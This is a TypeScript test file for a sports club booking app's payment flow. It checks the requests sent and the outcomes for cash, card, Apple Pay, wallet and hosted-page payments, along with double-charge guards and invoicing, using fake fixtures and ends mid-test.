import { ComponentFixture, TestBed } from '@angular/core/testing';
import { ModalController } from '@ionic/angular/modal-controller';
import { NavController } from '@ionic/angular/nav-controller';
import { provideIonicAngular } from '@ionic/angular/provide';
import { TranslateService, provideTranslateService } from '@ngx-translate/core';
import { Subject } from 'rxjs';
import { FakePlatform, MemoryStore, fakeDeviceProviders } from '../../../testing/fakes';
import { FakeOverlayCtrl } from '../../../testing/overlay-fakes';
import { inSheet } from '../../../testing/sheets';
import { LocalInterfaceService } from '../../core/api/local-interface.service';
import { MigratedApisService } from '../../core/api/migrated-apis.service';
import { DEFAULT_SETTINGS, useSettings } from '../../core/api/settings';
import { ApplePayService } from '../../core/device/apple-pay.service';
import { WalletService } from '../../core/device/wallet.service';
import { LocationService } from '../../core/session/location.service';
import { BookingDraft, testPayment } from '../../core/records/booking';
import { Court, Facility, PaymentMethod, SlotTiming } from '../../core/records/facility';
import { User } from '../../core/records/account';
import { StorageService } from '../../core/session/storage.service';
import { BrowserEvent, InAppBrowserService } from '../../core/ui/in-app-browser.service';
import { ModalService } from '../../core/ui/modal.service';
import { SharedService } from '../../core/ui/shared.service';
import { FacilityListService } from '../list/facility-list.service';
import { OdooService } from '../payment/odoo.service';
import { BookingPage } from './booking.page';
import { BookingFlow, SLIDE_MOVE_MS } from './flow/booking-flow';

const court = (id: string, noOfPlayers = '4'): Court =>
  ({ id, facilityId: '201', nameEn: `Court ${id}`, nameAr: '', noOfPlayers, size: '2v2' }) as Court;
const method = (code: string): PaymentMethod => ({
  id: code,
  facilityId: '201',
  nameEn: code,
  nameAr: code,
  code,
  paymentChannel: 'online',
  logoUrl: '',
});

const venue = (over: Partial<Facility> = {}): Facility => ({
  id: '201',
  nameEn: 'Pearl Padel Club',
  ccy: 'BHD',
  allowedBookingInDays: '7',
  timeslot60min: true,
  taxPercentage: '0',
  courts: [court('c1'), court('c2')],
  addons: [],
  paymentMethods: ['CASH', 'CREDITCARD', 'DEBITCARD', 'APPLEPAY'].map(method),
  odooPartnerId: '4102',
  ...over,
});

const at = (timing: string, price = '12.000'): SlotTiming => ({
  timing,
  isAvailable: true,
  price,
  originalPrice: price,
  isMember: false,
});
const SCHEDULE = [
  { id: 'c1', timings: [at('18:00'), at('19:00'), at('23:00')] },
  { id: 'c2', timings: [at('18:00')] },
];

const PLAYER: User = {
  userId: '1001',
  name: 'Yusuf Al Mannai',
  countryCode: '973',
  mobile: '36001122',
  gender: 'M',
  dob: '1992-04-18',
};
const CARDS = [
  { id: 501, cardNumber: '4242', logoUrl: '', token: 'tok_card_501' },
  { id: 502, cardNumber: '5100', logoUrl: '', token: 'tok_card_502' },
];

/** Monday 6 January 2025, 10:00 local time. */
const TODAY = new Date(2025, 0, 6, 10, 0);

/** A fake in-app browser: the test plays the pages it loads and its closing. */
class FakeBrowser {
  private reports = new Subject<BrowserEvent>();
  readonly events = this.reports.asObservable();
  /** The stored draft at the moment each page opened. */
  storedAtOpen: unknown[] = [];
  store?: MemoryStore;
  create = vi.fn(async (_url: string, _target?: string, _options?: string) => {
    this.storedAtOpen.push(this.store?.data.get('booking') ?? null);
  });
  close = vi.fn(async () => this.reports.next({ type: 'exit' }));
  emit(event: BrowserEvent): void {
    this.reports.next(event);
  }
}

describe('BookingPage payment', () => {
  let store: MemoryStore;
  let platform: FakePlatform;
  let storage: StorageService;
  let modalCtrl: FakeOverlayCtrl;
  let facade: Record<string, ReturnType<typeof vi.fn>>;
  let shared: {
    alert: ReturnType<typeof vi.fn>;
    alertConfirm: ReturnType<typeof vi.fn>;
    toast: ReturnType<typeof vi.fn>;
  };
  let applePay: {
    isApplePayPlatform: 'APP' | 'WEB' | null;
    selectApplePay: ReturnType<typeof vi.fn>;
    payWithApplePay: ReturnType<typeof vi.fn>;
    completeLastTransaction: ReturnType<typeof vi.fn>;
  };
  /** `balance` is the shared one, which other screens reset. */
  let wallet: { getWalletBalance: ReturnType<typeof vi.fn>; balance: number };
  let rest: { getPaymentMethods: ReturnType<typeof vi.fn> };
  let odoo: { createInvoice: ReturnType<typeof vi.fn>; deleteInvoice: ReturnType<typeof vi.fn> };
  let browser: FakeBrowser;
  let fixture: ComponentFixture<BookingPage>;
  let page: BookingPage;
  let flow: BookingFlow;
  let dismissed: unknown[];

  const flush = () => vi.advanceTimersByTimeAsync(0);
  const stored = () => store.data.get('booking') as BookingDraft | undefined;
  const sent = (name: string) => facade[name].mock.calls.map((c) => c[0]);

  beforeEach(async () => {
    vi.useFakeTimers();
    vi.setSystemTime(TODAY);
    store = new MemoryStore();
    platform = new FakePlatform();
    modalCtrl = new FakeOverlayCtrl();
    dismissed = [];
    vi.spyOn(modalCtrl, 'dismiss').mockImplementation(async (data?: unknown) => {
      dismissed.push(data);
      return true;
    });
    facade = {
      getSchedule: vi.fn(async () => structuredClone(SCHEDULE)),
      createTemporaryBooking: vi.fn(async () => [7001]),
      cancelBooking: vi.fn(async () => ({})),
      getUserPromotions: vi.fn(async () => []),
      createPayment: vi.fn(async () => ({ paymentId: 'P1', transactionId: 'T1', paymentType: 'OFFLINE' })),
      createPaymentNotification: vi.fn(async () => ({})),
      verifyPayment: vi.fn(async () => ({
        paidStatus: true,
        responseCode: '00',
        responseDesc: 'Approved',
        transactionId: 'T1',
      })),
      createNewMatch: vi.fn(async () => ({ id: 'm1', salt: 's', matchType: 'F' })),
    };
    shared = { alert: vi.fn(async () => true), alertConfirm: vi.fn(async () => true), toast: vi.fn() };
    applePay = {
      isApplePayPlatform: null,
      selectApplePay: vi.fn(async () => null),
      payWithApplePay: vi.fn(async () => ({ paymentData: 'APPLE-DATA' })),
      completeLastTransaction: vi.fn(),
    };
    wallet = { getWalletBalance: vi.fn(async () => []), balance: 0 };
    rest = { getPaymentMethods: vi.fn(async () => ({ data: { content: structuredClone(CARDS) } })) };
    odoo = { createInvoice: vi.fn(async () => ({})), deleteInvoice: vi.fn(async () => ({})) };
    browser = new FakeBrowser();
    browser.store = store;
    TestBed.configureTestingModule({
      providers: [
        provideIonicAngular(),
        provideTranslateService({ lang: 'en' }),
        ...fakeDeviceProviders(store, platform),
        { provide: ModalController, useValue: modalCtrl },
        { provide: NavController, useValue: { navigateForward: vi.fn() } },
        { provide: LocalInterfaceService, useValue: facade },
        { provide: MigratedApisService, useValue: rest },
        { provide: ModalService, useValue: { openLoginModal: vi.fn() } },
        { provide: SharedService, useValue: shared },
        { provide: WalletService, useValue: wallet },
        { provide: OdooService, useValue: odoo },
        { provide: ApplePayService, useValue: applePay },
        { provide: InAppBrowserService, useValue: browser },
        { provide: LocationService, useValue: { myLocation: null, distanceWithMyLocation: vi.fn() } },
      ],
    });
    storage = TestBed.inject(StorageService);
    await storage.ready;
    vi.spyOn(TestBed.inject(FacilityListService), 'forceSort').mockResolvedValue(undefined);
  });

  afterEach(() => {
    fixture?.destroy();
    useSettings(DEFAULT_SETTINGS);
    vi.useRealTimers();
  });

  /** Opens the sheet, holds the given start times and lands on the confirmation slide. */
  async function onConfirmation(
    facility = venue(),
    code = 'CASH',
    keys = ['c1,18:00'],
    user: User = PLAYER,
  ): Promise<BookingPage> {
    storage.user = structuredClone(user);
    fixture = TestBed.createComponent(BookingPage);
    inSheet(fixture.nativeElement);
    page = fixture.componentInstance;
    flow = page.flow;
    page.facility = facility;
    page.ionViewWillEnter();
    await flush();
    flow.isMuliSlot = keys.length > 1;
    for (const key of keys) {
      const [courtId, timing] = key.split(',');
      const c = flow.facility!.courts!.find((x) => x.id === courtId)!;
      flow.selectSlot(
        c,
        c.timings!.find((t) => t.timing === timing)!,
      );
    }
    // each tap once the slide before has moved in
    flow.next();
    await vi.advanceTimersByTimeAsync(SLIDE_MOVE_MS);
    if (flow.slideIndex === 1) {
      flow.facility!.addons!.forEach((a) => (a.qty = 2));
      flow.next();
      await vi.advanceTimersByTimeAsync(SLIDE_MOVE_MS);
    }
    expect(flow.slideIndex).toBe(2);
    flow.booking.paymentMethod = code === 'TESTPAYMENT' ? testPayment : method(code);
    return page;
  }

  /** "Confirm & Pay" and what follows without a timer. */
  async function confirm(): Promise<void> {
    flow.next();
    await flush();
  }

  describe('the payment request of each road', () => {
    it('hosted page, on site and wallet: the lists as JSON text, the choices, a card token', async () => {
      await onConfirmation(venue({ addons: [] }), 'CASH', ['c1,18:00', 'c2,18:00']);
      flow.booking.payWithWallet = true;
      flow.booking.bookingFor = 'friend';
      flow.matchOptions.accessType = 'private';
      storage.facilityUrl = 'pearlpadel.example';
      await confirm();
      expect(sent('createPayment')).toEqual([
        {
          bookingIds: '[7001]',
          paymentMethodCode: 'CASH',
          addons: '[]',
          returnUrl: 'pearlpadel.example',
          walletPayment: 'Y',
          bookingForOther: 'Y',
          paymentSplitType: 'full',
          noOfSplitPlayers: 1,
          isPrivate: 1,
          cardToken: '',
        },
      ]);
    });

    it('Apple Pay on the device sends the device data and no card token; on "WEB" it goes as "CREDITCARD"', async () => {
      applePay.isApplePayPlatform = 'APP';
      await onConfirmation(venue(), 'APPLEPAY');
      await confirm();
      const [device] = sent('createPayment');
      expect(device).toMatchObject({ paymentMethodCode: 'APPLEPAY', token: 'APPLE-DATA', isBase64: true });
      expect(device).not.toHaveProperty('cardToken');
      expect(device).toMatchObject({ returnUrl: '', walletPayment: 'N', bookingForOther: 'N', isPrivate: 0 });

      fixture.destroy();
      facade['createPayment'].mockClear();
      applePay.isApplePayPlatform = 'WEB';
      await onConfirmation(venue(), 'APPLEPAY');
      await confirm();
      expect(sent('createPayment')[0]).toMatchObject({ paymentMethodCode: 'CREDITCARD', cardToken: '' });
      expect(sent('createPayment')[0]).not.toHaveProperty('token');
      expect(applePay.payWithApplePay).toHaveBeenCalledTimes(1);
    });

    it.each([
      ['DEBITCARD', true, 'tok_card_501'],
      ['CREDITCARD', true, 'tok_card_501'],
      ['CASH', true, ''],
      ['DEBITCARD', false, ''],
    ])('cardToken for %s with a card chosen %s: "%s"', async (code, withCard, token) => {
      await onConfirmation(venue({ enableSaveCard: true }), code);
      expect(flow.selectedCard?.id).toBe(501);
      if (!withCard) flow.onCardSelection({ checked: false, value: flow.selectedCard });
      await confirm();
      expect(sent('createPayment')[0].cardToken).toBe(token);
    });
  });

  describe('saved cards', () => {
    it('are fetched only when the facility allows them; the first is chosen, a failed fetch leaves none', async () => {
      await onConfirmation(venue());
      expect(rest.getPaymentMethods).not.toHaveBeenCalled();
      fixture.destroy();
      await onConfirmation(venue({ enableSaveCard: true }));
      expect([flow.totalPaymentMethods, flow.selectedCard?.id]).toEqual([2, 501]);
      flow.onCardSelection({ checked: true, value: flow.savedPaymentMethods[1] });
      expect(flow.getCardToken()).toBe('');
      flow.booking.paymentMethod = method('DEBITCARD');
      expect(flow.getCardToken()).toBe('tok_card_502');
      fixture.destroy();
      rest.getPaymentMethods.mockRejectedValue(new Error('401'));
      await onConfirmation(venue({ enableSaveCard: true }));
      expect([flow.savedPaymentMethods, flow.totalPaymentMethods, flow.selectedCard]).toEqual([[], 0, null]);
    });
  });

  describe('the branches', () => {
    it('the test account declining: the declined close, the test ids stored, nothing sent', async () => {
      useSettings({ testAccount: { userId: '1001', countryCode: '973', mobile: '36001122' } });
      shared.alertConfirm.mockRejectedValue(undefined);
      await onConfirmation(venue(), 'TESTPAYMENT');
      await confirm();
      expect(shared.alertConfirm).toHaveBeenCalledWith(
        'Test Payment',
        '',
        'You are in testing mode, select your flow',
        'Successful',
        'Decline',
      );
      expect(dismissed).toEqual([{ done: false, match: null, showDetailPage: false }]);
      expect(stored()).toMatchObject({
        payment: { isSuccess: false, responsCode: '81', responsMsg: 'Payment decliend', transactionsId: '634267231' },
        paymentId: '0984',
        transactionId: '634267231',
        paymentType: null,
      });
      expect(facade['createPayment']).not.toHaveBeenCalled();
      expect(facade['createPaymentNotification']).not.toHaveBeenCalled();
    });

    it('the test account accepting reaches the done slide with "PAID"', async () => {
      useSettings({ testAccount: { userId: '1001', countryCode: '973', mobile: '36001122' } });
      await onConfirmation(venue(), 'TESTPAYMENT');
      await confirm();
      expect([flow.slideIndex, stored()?.payment?.responsMsg, flow.disableBackBtn]).toEqual([3, 'PAID', false]);
    });

    it.each([
      ['another user', '1001', { ...PLAYER, userId: '1002' }],
      ['no test account configured', '', PLAYER],
    ])('%s never gets the test payment: the code goes to the server', async (_what, testId, user) => {
      useSettings({ testAccount: { userId: testId, countryCode: '', mobile: '' } });
      await onConfirmation(venue(), 'TESTPAYMENT', ['c1,18:00'], user);
      await confirm();
      expect(shared.alertConfirm).not.toHaveBeenCalled();
      expect(sent('createPayment')[0].paymentMethodCode).toBe('TESTPAYMENT');
    });

    it.each([
      ['the wallet covers 5 of 12', true, 5, 7],
      ['no wallet chosen', false, 5, 12],
    ])('Apple Pay on the device, %s: the device asks for the rest', async (_what, useWallet, balance, due) => {
      applePay.isApplePayPlatform = 'APP';
      wallet.getWalletBalance.mockResolvedValue([{ facilityId: '201', balance: String(balance), ccy: 'BHD' }]);
      await onConfirmation(venue(), 'APPLEPAY');
      flow.booking.payWithWallet = useWallet;
      facade['createPayment'].mockResolvedValue({
        paymentId: 'P2',
        transactionId: 'T2',
        paymentType: 'ONLINE',
        paidStatus: true,
        responseCode: '00',
        responseDesc: 'Approved',
      });
      await confirm();
      expect(applePay.payWithApplePay).toHaveBeenCalledWith('BHD', 12, 0, 0, 0, due);
      expect(applePay.completeLastTransaction).toHaveBeenCalledWith('success');
      expect(stored()).toMatchObject({
        paymentId: 'P2',
        transactionId: 'T2',
        paymentType: 'online',
        payment: { isSuccess: true, responsCode: '00', responsMsg: 'Approved', transactionsId: 'T2' },
      });
      expect(sent('createPaymentNotification')).toEqual([{ bookingIds: [7001] }]);
      expect(browser.create).not.toHaveBeenCalled();
      expect(flow.slideIndex).toBe(3);
    });

    it.each([
      ['a balance of 15 against 12 with the wallet', 15, true, '12.000', 'Y'],
      ['a free booking', 0, false, '0', 'N'],
    ])('Apple Pay with %s goes straight to createPayment as "APPLEPAY"', async (_w, balance, useWallet, price, y) => {
      applePay.isApplePayPlatform = 'APP';
      wallet.getWalletBalance.mockResolvedValue([{ facilityId: '201', balance, ccy: 'BHD' }]);
      facade['getSchedule'].mockResolvedValue([{ id: 'c1', timings: [at('18:00', price)] }]);
      await onConfirmation(venue(), 'APPLEPAY');
      flow.booking.payWithWallet = useWallet;
      facade['createPayment'].mockResolvedValue({ paymentId: 'P3', transactionId: 'T3', paymentType: 'wallet' });
      await confirm();
      expect(applePay.payWithApplePay).not.toHaveBeenCalled();
      expect(sent('createPayment')[0]).toMatchObject({
        paymentMethodCode: 'APPLEPAY',
        walletPayment: y,
        cardToken: '',
      });
      expect(stored()?.payment).toEqual({
        isSuccess: true,
        responsCode: '00',
        responsMsg: 'Payment on site',
        transactionsId: 'P3',
      });
    });

    it.each(['OFFLINE', 'offline', 'Wallet', 'promo'])(
      'an answer "%s" gives "Payment on site" and the notice, without waiting for it',
      async (paymentType) => {
        facade['createPaymentNotification'].mockReturnValue(new Promise(() => undefined));
        await onConfirmation(venue(), 'CASH');
        facade['createPayment'].mockResolvedValue({ paymentId: 'P4', transactionId: 'T4', paymentType });
        await confirm();
        expect(stored()).toMatchObject({
          paymentType: paymentType.toLowerCase(),
          payment: { isSuccess: true, responsCode: '00', responsMsg: 'Payment on site', transactionsId: 'P4' },
        });
        expect(facade['createPaymentNotification']).toHaveBeenCalledTimes(1);
        expect([flow.slideIndex, flow.disableBackBtn]).toEqual([3, false]);
        expect(browser.create).not.toHaveBeenCalled();
      },
    );

    it.each([
      ['"Online"', { paymentType: 'Online' }],
      ['a required payment', { paymentType: 'offline', requiredPayment: true }],
    ])('%s opens the hosted page, then the verified outcome completes it', async (_what, answer) => {
      platform.native = true;
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValue({
        paymentId: 'P5',
        transactionId: 'T5',
        paymentUrl: 'https://pay.example/p/T5',
        ...answer,
      });
      await confirm();
      expect(browser.create).toHaveBeenCalledWith('https://pay.example/p/T5', '_blank', expect.any(String));
      expect(flow.slideIndex).toBe(2);
      browser.emit({ type: 'loadstart', url: 'https://gw.example/payments/success.php?id=T5' });
      await flush();
      expect(sent('verifyPayment')).toEqual([{ paymentId: 'P5', transactionId: 'T5' }]);
      expect(stored()?.payment?.responsMsg).toBe('Approved');
      expect(flow.slideIndex).toBe(3);
    });

    it('the exact low-amount text is a toast and a failure: slide 2, back free, no page opened', async () => {
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValue({
        paymentId: 'P6',
        transactionId: 'T6',
        paymentType: 'online',
        responseMessage: 'Amount must be equal or more then 1',
      });
      await confirm();
      expect(shared.toast).toHaveBeenCalledWith('Amount must be equal or more then 1');
      expect(browser.create).not.toHaveBeenCalled();
      expect([flow.slideIndex, flow.disableBackBtn]).toEqual([2, false]);
      await vi.advanceTimersByTimeAsync(200);
      expect(flow.isLoading).toBe(false);
    });

    it('a refused createPayment: slide 2, the back lock off at once, the draft stored, the hold kept', async () => {
      await onConfirmation(venue(), 'CASH');
      facade['createPayment'].mockRejectedValue({ isSuccess: false, desc: 'Booking not found' });
      await confirm();
      expect([flow.slideIndex, flow.disableBackBtn, flow.isLoading]).toEqual([2, false, true]);
      await vi.advanceTimersByTimeAsync(200);
      expect(flow.isLoading).toBe(false);
      expect(stored()?.bookingIds).toEqual([7001]);
      expect(facade['cancelBooking']).not.toHaveBeenCalled();
    });

    it('no payment method chosen: the step itself sends nothing, whatever the button shows', async () => {
      await onConfirmation(venue(), 'CASH');
      flow.booking.paymentMethod = null;
      await flow.confirmStep();
      await flush();
      expect(facade['createPayment']).not.toHaveBeenCalled();
      expect([flow.slideIndex, flow.isLoading]).toEqual([2, false]);
    });

    it('Cancel on the empty-seats question ends the step before anything is stored or sent', async () => {
      await onConfirmation(venue(), 'CASH');
      flow.matchOptions.createMatch = true;
      shared.alertConfirm.mockRejectedValue(undefined);
      await confirm();
      expect([stored(), flow.isLoading, flow.slideIndex]).toEqual([undefined, false, 2]);
      expect(facade['createPayment']).not.toHaveBeenCalled();
    });
  });

  it('the stored draft carries a copy of the opening facility, without timings or counts', async () => {
    const extras = venue({ addons: [{ id: 'a1', facilityId: '201', nameEn: 'Racket', price: '1.000' } as never] });
    await onConfirmation(extras, 'CASH');
    await confirm();
    expect(stored()?.addons?.map((a) => [a.id, a.qty])).toEqual([['a1', 2]]);
    expect(sent('createPayment')[0].addons).toBe('[{"addonId":"a1","count":2}]');
    const draft = stored()!;
    expect(draft.facility).toEqual(
      venue({ addons: [{ id: 'a1', facilityId: '201', nameEn: 'Racket', price: '1.000' } as never] }),
    );
    expect(draft.facility!.courts!.some((c) => 'timings' in c)).toBe(false);
    expect(draft.selectedSlots?.objs.map((o) => [o.court.id, o.slot.timing, o.slot.timingEnd])).toEqual([
      ['c1', '18:00', '19:00'],
    ]);
    expect([draft.selectedDateSlot?.value, draft.selectedDuration?.value]).toEqual(['2025-01-06', '60']);
  });

  describe('the mends against a second charge', () => {
    it('paidStatus false on the device: the device is told "failure", the notice still goes, the declined close', async () => {
      applePay.isApplePayPlatform = 'APP';
      await onConfirmation(venue(), 'APPLEPAY');
      facade['createPayment'].mockResolvedValue({
        paymentId: 'P7',
        transactionId: 'T7',
        paymentType: 'online',
        paidStatus: false,
        responseCode: '51',
        responseDesc: 'Insufficient funds',
      });
      await confirm();
      expect(applePay.completeLastTransaction).toHaveBeenCalledWith('failure');
      expect(applePay.completeLastTransaction).not.toHaveBeenCalledWith('success');
      expect(facade['createPaymentNotification']).toHaveBeenCalledTimes(1);
      expect(dismissed).toEqual([{ done: false, match: null, showDetailPage: false }]);
      expect(stored()?.payment).toMatchObject({ isSuccess: false, responsMsg: 'Insufficient funds' });
    });

    it('a failed createPayment after the device sheet tells the device "failure" and frees the back lock', async () => {
      applePay.isApplePayPlatform = 'APP';
      await onConfirmation(venue(), 'APPLEPAY');
      facade['createPayment'].mockRejectedValue({ isSuccess: false });
      await confirm();
      expect(applePay.completeLastTransaction).toHaveBeenCalledWith('failure');
      expect([flow.slideIndex, flow.disableBackBtn]).toEqual([2, false]);
    });

    it('a failed match after a completed payment still reaches the done slide; a created one is stored and invoiced', async () => {
      await onConfirmation(venue(), 'CASH');
      flow.matchOptions.createMatch = true;
      flow.matchOptions.accessType = 'private';
      facade['createNewMatch'].mockRejectedValue({ isSuccess: false, desc: 'The booking is not confirmed' });
      await confirm();
      expect(flow.slideIndex).toBe(3);
      expect(stored()?.match).toBeNull();
      expect(stored()?.payment?.isSuccess).toBe(true);

      fixture.destroy();
      facade['createNewMatch'].mockResolvedValue({ id: 'm9', salt: 's', matchType: 'F' });
      await onConfirmation(venue(), 'CASH');
      flow.matchOptions.createMatch = true;
      flow.matchOptions.accessType = 'private';
      await confirm();
      expect([flow.slideIndex, stored()?.match?.id]).toEqual([3, 'm9']);
      expect(odoo.createInvoice).toHaveBeenCalledWith(7001, 1);
    });

    it('no match with two start times even with the switch on', async () => {
      await onConfirmation(venue(), 'CASH', ['c1,18:00', 'c2,18:00']);
      flow.matchOptions.createMatch = true;
      flow.matchOptions.accessType = 'private';
      await confirm();
      expect(facade['createNewMatch']).not.toHaveBeenCalled();
      expect(flow.slideIndex).toBe(3);
    });

    const hosted = {
      paymentId: 'P8',
      transactionId: 'T8',
      paymentType: 'online',
      paymentUrl: 'https://pay.example/T8',
    };

    it('an early close verified as paid completes the payment as a return address would', async () => {
      platform.native = true;
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValue(hosted);
      await confirm();
      browser.emit({ type: 'exit' });
      await flush();
      expect(sent('verifyPayment')).toEqual([{ paymentId: 'P8', transactionId: 'T8' }]);
      expect([flow.slideIndex, stored()?.payment?.isSuccess]).toEqual([3, true]);
    });

    it('an early close verified as unpaid stays on slide 2, back free and not loading; the next confirmation pays anew', async () => {
      platform.native = true;
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValue(hosted);
      facade['verifyPayment'].mockResolvedValue({ paidStatus: false, responseCode: '05', transactionId: 'T8' });
      await confirm();
      browser.emit({ type: 'exit' });
      await flush();
      expect([flow.slideIndex, flow.disableBackBtn, flow.isLoading]).toEqual([2, false, false]);
      expect(stored()?.payment).toBeNull();
      expect(dismissed).toEqual([]);
      await confirm();
      expect(facade['createPayment']).toHaveBeenCalledTimes(2);
    });

    it("the opener's own close after a return address verifies once", async () => {
      platform.native = true;
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValue(hosted);
      await confirm();
      browser.emit({ type: 'loadstop', url: 'https://gw.example/mobile/close?x=1' });
      await flush();
      expect(browser.close).toHaveBeenCalledTimes(1);
      expect(facade['verifyPayment']).toHaveBeenCalledTimes(1);
      expect(flow.slideIndex).toBe(3);
    });

    it('a failed verification keeps slide 2; the next confirmation verifies again and sends no new payment', async () => {
      platform.native = true;
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValue(hosted);
      facade['verifyPayment'].mockRejectedValueOnce({ isSuccess: false, desc: 'timeout' });
      await confirm();
      browser.emit({ type: 'loadstart', url: 'https://gw.example/pay/getTransactionDetails?t=T8' });
      await flush();
      expect([flow.slideIndex, flow.disableBackBtn]).toEqual([2, false]);
      await vi.advanceTimersByTimeAsync(200);
      await confirm();
      expect(facade['createPayment']).toHaveBeenCalledTimes(1);
      expect(sent('verifyPayment')).toEqual([
        { paymentId: 'P8', transactionId: 'T8' },
        { paymentId: 'P8', transactionId: 'T8' },
      ]);
      expect(flow.slideIndex).toBe(3);
    });

    it('going back after a failed verification releases the hold, and the new hold is paid anew', async () => {
      platform.native = true;
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValue(hosted);
      facade['verifyPayment'].mockRejectedValueOnce({ isSuccess: false });
      await confirm();
      browser.emit({ type: 'loadstart', url: 'https://gw.example/payments/failed.php' });
      await flush();
      await vi.advanceTimersByTimeAsync(200);
      flow.back();
      await vi.advanceTimersByTimeAsync(SLIDE_MOVE_MS);
      expect(facade['cancelBooking']).toHaveBeenCalledWith([7001], false);
      flow.selectSlot(flow.facility!.courts![0], flow.facility!.courts![0].timings![0]);
      flow.next();
      await vi.advanceTimersByTimeAsync(SLIDE_MOVE_MS);
      flow.booking.paymentMethod = method('CREDITCARD');
      await confirm();
      expect(facade['createPayment']).toHaveBeenCalledTimes(2);
    });
  });

  describe('a running payment step and its hold', () => {
    const hosted = {
      paymentId: 'P10',
      transactionId: 'T10',
      paymentType: 'online',
      paymentUrl: 'https://pay.example/T10',
    };
    const PAID = { paidStatus: true, responseCode: '00', responseDesc: 'Approved', transactionId: 'T10' };
    const later = <T>() => {
      let answer!: (value: T) => void;
      const promise = new Promise<T>((r) => (answer = r));
      return { promise, answer };
    };

    it.each([
      [
        'the payment request',
        'CASH',
        'createPayment',
        { paymentId: 'P1', transactionId: 'T1', paymentType: 'offline' },
      ],
      ['the verification after the hosted page', 'CREDITCARD', 'verifyPayment', PAID],
      ['the match request after the payment', 'CASH', 'createNewMatch', { id: 'm1', salt: 's', matchType: 'F' }],
    ])(
      'in the phone app, Back and "Confirm & Pay" do nothing while %s runs, past the 5 s lapse',
      async (_w, code, slow, value) => {
        platform.native = true;
        await onConfirmation(venue(), code);
        flow.matchOptions.createMatch = slow === 'createNewMatch';
        flow.matchOptions.accessType = 'private';
        if (code === 'CREDITCARD') facade['createPayment'].mockResolvedValue(hosted);
        const slowAnswer = later<unknown>();
        facade[slow].mockReturnValue(slowAnswer.promise);
        await confirm();
        if (code === 'CREDITCARD') browser.emit({ type: 'loadstart', url: 'https://gw.example/payments/success.php' });
        await vi.advanceTimersByTimeAsync(6000);
        expect(facade[slow]).toHaveBeenCalledTimes(1);
        flow.back();
        flow.next();
        await flush();
        expect(facade['cancelBooking']).not.toHaveBeenCalled();
        expect([flow.slideIndex, flow.canPay, facade['createPayment'].mock.calls.length]).toEqual([2, false, 1]);
        slowAnswer.answer(value);
        await flush();
        expect([flow.slideIndex, stored()?.payment?.isSuccess]).toEqual([3, true]);
        expect(facade['createPayment']).toHaveBeenCalledTimes(1);
      },
    );

    it('a hosted page that returns after its hold was released and another held is dropped', async () => {
      platform.native = true;
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValue(hosted);
      await confirm();
      // no request runs while the page is open: the lock lapses
      await vi.advanceTimersByTimeAsync(5000);
      flow.back();
      await vi.advanceTimersByTimeAsync(SLIDE_MOVE_MS);
      expect([facade['cancelBooking'].mock.calls.length, flow.slideIndex]).toEqual([1, 0]);
      facade['createTemporaryBooking'].mockResolvedValue([7002]);
      const c1 = flow.facility!.courts![0];
      flow.selectSlot(c1, c1.timings![1]);
      flow.next();
      await flush();
      expect([flow.slideIndex, flow.booking.bookingIds]).toEqual([2, [7002]]);
      const before = structuredClone(stored());
      browser.emit({ type: 'loadstart', url: 'https://gw.example/payments/success.php' });
      await flush();
      expect(facade['verifyPayment']).not.toHaveBeenCalled();
      expect(facade['createPaymentNotification']).not.toHaveBeenCalled();
      expect([stored(), flow.slideIndex, dismissed]).toEqual([before, 2, []]);
    });

    it.each([
      ['closed', () => flow.dismissModal(false)],
      ['destroyed', () => fixture.destroy()],
    ])(
      'a payment answered after the sheet was %s opens no page, writes no draft, sends no notice',
      async (_w, close) => {
        await onConfirmation(venue(), 'CREDITCARD');
        const slowAnswer = later<unknown>();
        facade['createPayment'].mockReturnValue(slowAnswer.promise);
        await confirm();
        const before = structuredClone(stored());
        await close();
        slowAnswer.answer(hosted);
        await flush();
        expect(browser.create).not.toHaveBeenCalled();
        expect(stored()).toEqual(before);
        expect(facade['createPaymentNotification']).not.toHaveBeenCalled();
      },
    );
  });

  describe('invoices', () => {
    it.each([
      ['after the match on a paid booking', ['c1,18:00'], [7001], true, [[7001, 1]]],
      [
        'for a paid booking of two start times, without a match',
        ['c1,18:00', 'c2,18:00'],
        [7001, 7002],
        false,
        [
          [7001, 1],
          [7002, 1],
        ],
      ],
    ])('the sheet asks once per booking %s, and marks the draft', async (_w, keys, ids, withMatch, invoiced) => {
      facade['createTemporaryBooking'].mockResolvedValue(ids);
      await onConfirmation(venue(), 'CASH', keys);
      flow.matchOptions.createMatch = withMatch;
      flow.matchOptions.accessType = 'private';
      await confirm();
      expect(flow.slideIndex).toBe(3);
      expect(odoo.createInvoice.mock.calls).toEqual(invoiced);
      expect(stored()?.invoiced).toBe(true);
    });

    it('none for a declined payment, nor at a facility without an ERP partner', async () => {
      platform.native = true;
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValueOnce({ ...hostedAnswer(), paymentType: 'online' });
      facade['verifyPayment'].mockResolvedValue({ paidStatus: false, responseCode: '05', transactionId: 'T11' });
      await confirm();
      browser.emit({ type: 'loadstart', url: 'https://gw.example/payments/failed.php' });
      await flush();
      expect(dismissed).toEqual([{ done: false, match: null, showDetailPage: false }]);
      fixture.destroy();
      await onConfirmation(venue({ odooPartnerId: null }), 'CASH');
      await confirm();
      expect(flow.slideIndex).toBe(3);
      expect(odoo.createInvoice).not.toHaveBeenCalled();
      expect(stored()?.invoiced).toBeUndefined();
      function hostedAnswer() {
        return { paymentId: 'P11', transactionId: 'T11', paymentUrl: 'https://pay.example/T11' };
      }
    });
  });

  it('split chosen, then the match switched off: the request and the stored draft say "full"', async () => {
    await onConfirmation(venue({ allowedSplitPayment: true }), 'CASH');
    flow.matchOptions.createMatch = true;
    flow.setSplit('split');
    flow.matchOptions.createMatch = false;
    flow.onCreateMatchToggle();
    await confirm();
    expect(sent('createPayment')[0].paymentSplitType).toBe('full');
    expect(stored()?.splitPayment).toBe('full');
  });

  it("offers and pays from its facility's wallet as the sheet fetched it, whatever the shared balance says later", async () => {
